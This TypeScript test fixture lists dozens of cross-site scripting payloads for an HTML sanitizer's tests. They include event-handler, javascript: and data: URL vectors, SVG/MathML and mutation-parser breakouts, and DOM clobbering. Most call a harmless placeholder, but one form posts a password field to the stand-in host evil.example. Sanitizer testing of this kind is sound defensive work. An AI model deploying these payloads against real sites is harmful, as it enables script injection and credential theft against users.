/**
 * Hostile drill instructions, one per line of attack, for the sanitizer's tests and the
 * player journey. Each calls `hit()`, which exists nowhere, if anything of it ever runs. Every
 * picture that survives points at a picture the app serves, so the page loads without errors.
 */
const PICTURE = '/seed/thumbs/thumb-01.jpg';

/**
 * Much of this markup is malformed on purpose: unclosed tags, stray end tags and unquoted
 * attributes steer the parser, so tidying an entry would change what it tests. In "script link
 * with a tab inside", for example, the entity becomes a tab in the attribute value, and URL
 * parsing drops tabs, leaving a plain `javascript:` address. In "attribute that closes its
 * element" the picture is only title text at first, and turns into an element if that text is
 * written out unescaped and parsed again. Entries with an unquoted `src` need `PICTURE` to stay
 * free of spaces and ">".
 */
export const HOSTILE_MARKUP: readonly (readonly [kind: string, html: string])[] = [
  // Scripts
  ['script element', '<p>Warm up</p><script>hit()</script>'],
  ['script from an address', '<SCRIPT SRC="/drill.js"></SCRIPT><p>Cool down</p>'],
  ['script split around a script', '<scr<script>ipt>hit()</scr</script>ipt>'],
  ['script in a table', '<table><tr><td><script>hit()</script>Reps</td></tr></table>'],
  // Event handlers
  ['picture error handler', `<img src="${PICTURE}" onerror="hit()" alt="">`],
  ['upper-case handler', '<p ONCLICK="hit()">Step in</p>'],
  ['handler after a slash', '<svg/onload=hit()>'],
  ['handler without quotes', '<b onmouseover=hit()>Split step</b>'],
  ['toggle handler', '<details open ontoggle="hit()"><summary>Drop shot</summary></details>'],
  ['focus handler', '<input autofocus onfocus="hit()">'],
  ['body handler', '<body onload="hit()"><p>Lob</p></body>'],
  ['handler on a media source', '<video><source onerror="hit()"></video>'],
  ['animation handler', '<p onanimationstart="hit()">Dink</p>'],
  // Script addresses
  ['script link', '<a href="javascript:hit()">Tips</a>'],
  ['mixed-case script link', '<a href="JaVaScRiPt:hit()">Tips</a>'],
  ['script link with a tab inside', '<a href="java&#x09;script:hit()">Tips</a>'],
  ['script link as entities', '<a href="&#106;&#97;vascript:hit()">Tips</a>'],
  ['script link after spaces', '<a href="   javascript:hit()">Tips</a>'],
  ['script frame', '<iframe src="javascript:hit()"></iframe>'],
  ['script picture', '<img src="javascript:hit()" alt="">'],
  ['old script scheme', '<a href="vbscript:hit()">Tips</a>'],
  // data: addresses
  ['data: page link', '<a href="data:text/html;base64,PHNjcmlwdD5oaXQoKTwvc2NyaXB0Pg==">Open</a>'],
  ['data: vector picture', '<img src="data:image/svg+xml,%3Csvg onload=hit()%3E" alt="">'],
  ['data: video', '<video src="data:video/mp4;base64,AAAA" autoplay></video>'],
  ['data: audio source', '<audio controls><source src="data:audio/wav;base64,AAAA"></audio>'],
  ['data: object', '<object data="data:text/html,%3Cscript%3Ehit()%3C/script%3E"></object>'],
  ['data: embed', '<embed src="data:text/html,%3Cscript%3Ehit()%3C/script%3E">'],
  ['data: address in spaced capitals', '<img src=" DATA:image/png;base64,AAAA" alt="">'],
  // SVG and MathML namespace confusion
  ['script inside a vector picture', '<svg><script>hit()</script></svg>'],
  [
    'vector link to a script',
    '<svg><a xlink:href="javascript:hit()"><text y="9">Go</text></a></svg>',
  ],
  [
    'animated link target',
    '<svg><a><animate attributeName="href" to="javascript:hit()"/><text>Go</text></a></svg>',
  ],
  [
    'foreign object',
    `<svg><foreignObject><img src="${PICTURE}" onerror="hit()"></foreignObject></svg>`,
  ],
  [
    'style closing early in a vector',
    `<svg></p><style><a id="</style><img src=${PICTURE} onerror=hit()>">`,
  ],
  [
    'formula table with a glyph',
    `<math><mtext><table><mglyph><style><img src=${PICTURE} onerror=hit()>`,
  ],
  ['formula link', '<math><mi xlink:href="javascript:hit()">x</mi></math>'],
  [
    'form across a formula',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=hit()>',
  ],
  [
    'annotation in a formula',
    `<math><annotation-xml encoding="text/html"><img src=${PICTURE} onerror=hit()></annotation-xml></math>`,
  ],
  // Styles
  ['style sheet', '<style>body{display:none}</style><p>Serve</p>'],
  ['inline style with a script address', '<p style="background:url(javascript:hit())">Serve</p>'],
  ['style sheet link', '<link rel="stylesheet" href="/evil.css"><p>Serve</p>'],
  ['style sheet in a vector', '<svg><style>*{color:red}</style></svg>'],
  ['style behind a comment', '<!--<style>--><style>p{}</style>'],
  // Forms
  [
    'form to another site',
    '<form action="https://evil.example/collect"><input name="password"><button>Go</button></form>',
  ],
  ['button with a form address', '<button formaction="javascript:hit()">Go</button>'],
  ['picture button', `<input type="image" src="${PICTURE}" onerror="hit()">`],
  ['text box', '<textarea>notes</textarea><select><option>a</option></select>'],
  // Frames
  ['foreign embed frame', '<p><iframe src="https://evil.example/embed/x"></iframe></p>'],
  ['inline document frame', '<iframe srcdoc="&lt;script&gt;hit()&lt;/script&gt;"></iframe>'],
  ['frame set', '<frameset><frame src="javascript:hit()"></frameset>'],
  [
    'embed frame with a loose sandbox',
    '<iframe src="https://www.youtube.com/embed/ok" sandbox="allow-top-navigation allow-popups allow-forms" name="top"></iframe>',
  ],
  [
    'markup inside an embed frame',
    `<iframe src="https://www.youtube.com/embed/ok"><img src=${PICTURE} onerror=hit()></iframe>`,
  ],
  ['plug-in object', '<object data="/evil.swf" type="application/x-shockwave-flash"></object>'],
  // Mutation and parser tricks
  [
    'no-script breakout',
    `<noscript><p title="</noscript><img src=${PICTURE} onerror=hit()>"></noscript>`,
  ],
  ['template content', `<template><img src=${PICTURE} onerror=hit()></template>`],
  ['title breakout', `<title><img src=${PICTURE} onerror=hit()></title>`],
  ['old raw text element', `<xmp><img src=${PICTURE} onerror=hit()></xmp>`],
  ['comment breakout', `<!--><img src=${PICTURE} onerror=hit()>-->`],
  [
    'attribute that closes its element',
    `<a title="</a><img src=${PICTURE} onerror=hit()>">Tips</a>`,
  ],
  [
    'quote breakout in a picture text',
    `<img alt="&quot;><img src=${PICTURE} onerror=hit()>" src="${PICTURE}">`,
  ],
  ['clobbering names', `<img name="getElementById" src="${PICTURE}"><form id="location"></form>`],
  ['base address', '<base href="https://evil.example/"><a href="/more">More</a>'],
  ['refresh to a script', '<meta http-equiv="refresh" content="0;url=javascript:hit()">'],
  [
    'nested table breakout',
    `<table><td><style></table><img src=${PICTURE} onerror=hit()></style></td></table>`,
  ],
  [
    'select breakout',
    `<select><template><style><img src=${PICTURE} onerror=hit()></style></template></select>`,
  ],
  ['custom element with is', '<p is="x-evil" onclick="hit()">Reset</p>'],
];
